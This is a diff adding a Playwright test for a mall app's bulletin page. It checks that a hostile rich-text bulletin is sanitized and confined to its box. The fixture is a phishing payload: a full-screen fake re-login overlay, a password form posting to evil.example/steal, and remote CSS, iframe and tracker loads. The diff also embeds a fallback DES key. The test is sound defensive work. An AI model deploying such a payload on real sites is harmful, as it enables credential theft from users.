@@ -1,5 +1,8 @@
 import { expect, test, type Page } from '@playwright/test';
+import { desEncryptText } from '../src/common/des';
 import { startAs, windowLayer } from './fixtures';
+
+const DEFAULT_KEY = process.env.MALL_DEFAULT_DES_KEY ?? '1975qmtrbv';
 
 const toast = (page: Page) => page.locator('.van-toast__text');
 
@@ -56,5 +59,64 @@ test.describe('files from the mall', () => {
     await tab.waitForLoadState();
     expect(tab.url()).toMatch(/^blob:/);
     expect(await tab.evaluate(() => document.contentType)).toBe('image/png');
+  });
+});
+
+test.describe('rich text from the mall', () => {
+  // A bulletin that tries to lay a false login over the whole app and to load remote things.
+  const HOSTILE =
+    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
+    '<a href="https://evil.example/login" style="display:block;font-size:40px">登录已失效，请重新登录</a></div>' +
+    '<link rel="stylesheet" href="https://evil.example/x.css">' +
+    '<style>.van-nav-bar{display:none!important}</style>' +
+    '<form action="https://evil.example/steal"><input name="password" placeholder="请输入密码"></form>' +
+    '<iframe src="https://evil.example/frame"></iframe>' +
+    '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=" alt="d"><img src="https://evil.example/track.png" alt="t">' +
+    '<p style="color:#cc0000;font-weight:bold;margin-top:-900px">正文照常</p>';
+
+  test('a hostile bulletin covers nothing and stays inside its box', async ({ page, request }) => {
+    const remote: string[] = [];
+    await page.route('https://evil.example/**', (route) => {
+      remote.push(route.request().url());
+      return route.fulfill({ status: 404, body: '' });
+    });
+    await startAs(page, request, 'supplier01');
+    await page.route('**/rest/portalManageCenter/getBulletin', (route) =>
+      route.fulfill({
+        status: 200,
+        contentType: 'text/plain; charset=utf-8',
+        body: desEncryptText(
+          JSON.stringify({
+            result: 'success',
+            code: '0000',
+            message: '',
+            isLogined: false,
+            articleInfoVo: { articleId: 1002, title: '供应商资质年审开始', content: HOSTILE, publishDate: Date.now(), author: '平台', sourceName: '平台' },
+          }),
+          DEFAULT_KEY,
+        ),
+      }),
+    );
+    await windowLayer(page, 'platformNew').locator('.gonggao-line').nth(1).click({ force: true });
+    const detail = windowLayer(page, 'announcementdetail');
+    const content = detail.locator('.detail-content');
+    const kept = content.locator('p', { hasText: '正文照常' });
+    await expect(kept).toHaveCSS('color', 'rgb(204, 0, 0)');
+    await expect(kept).toHaveCSS('font-weight', '700');
+    await expect(kept).not.toHaveCSS('margin-top', '-900px');
+    await expect(content.locator('link, style, form, input, iframe, [style*="position"]')).toHaveCount(0);
+    expect(await content.locator('img').evaluateAll((els) => els.map((e) => e.getAttribute('src')))).toEqual([null, 'https://evil.example/track.png']);
+
+    // The false link lies inside the text's box; the back button is still the page's own.
+    const link = (await content.locator('a[href="https://evil.example/login"]').boundingBox())!;
+    const text = (await content.boundingBox())!;
+    expect(link.y).toBeGreaterThanOrEqual(text.y);
+    expect(link.y + link.height).toBeLessThanOrEqual(text.y + text.height);
+    const back = (await detail.locator('.van-nav-bar__left').boundingBox())!;
+    const underBack = await page.evaluate(([x, y]) => !!document.elementFromPoint(x!, y!)?.closest('.van-nav-bar'), [back.x + back.width / 2, back.y + back.height / 2]);
+    expect(underBack).toBe(true);
+    await expect(detail.locator('.van-nav-bar')).toBeVisible();
+    expect(remote.filter((u) => !u.endsWith('/track.png'))).toEqual([]);
+    await page.screenshot({ path: test.info().outputPath('hostile-bulletin.png') });
   });
 });
